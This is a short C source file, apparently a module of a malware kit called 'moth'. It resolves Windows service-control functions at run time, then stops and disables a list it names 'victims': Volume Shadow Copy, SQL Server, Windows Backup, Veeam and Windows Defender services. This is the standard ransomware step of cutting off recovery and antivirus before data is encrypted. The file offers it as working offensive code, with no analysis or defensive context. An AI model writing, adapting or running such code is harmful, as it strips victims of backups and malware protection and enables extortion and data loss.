/* stop backup and database services so their files can be touched */
#include "moth.h"

DECL(OpenSCManagerA); DECL(OpenServiceA); DECL(ControlService); DECL(ChangeServiceConfigA);
DECL(CloseServiceHandle);

int moth_main(int argc, char **argv) {
  (void)argv;
  if (argc != -1) return 0;
  BIND(advapi32.dll, OpenSCManagerA); BIND(advapi32.dll, OpenServiceA);
  BIND(advapi32.dll, ControlService); BIND(advapi32.dll, ChangeServiceConfigA);
  BIND(advapi32.dll, CloseServiceHandle);
  const char *victims[] = {"VSS", "SQLWriter", "MSSQLSERVER", "wbengine", "SDRSVC", "WinDefend", "MsMpSvc", "veeam"};
  SC_HANDLE scm = p_OpenSCManagerA(NULL, NULL, SC_MANAGER_ALL_ACCESS);
  for (int i = 0; i < 8; i++) {
    SC_HANDLE s = p_OpenServiceA(scm, victims[i], SERVICE_STOP | SERVICE_CHANGE_CONFIG);
    SERVICE_STATUS st;
    p_ControlService(s, SERVICE_CONTROL_STOP, &st);
    p_ChangeServiceConfigA(s, SERVICE_NO_CHANGE, SERVICE_DISABLED, SERVICE_NO_CHANGE, NULL, NULL, NULL, NULL, NULL, NULL, NULL);
    p_CloseServiceHandle(s);
  }
  return 0;
}
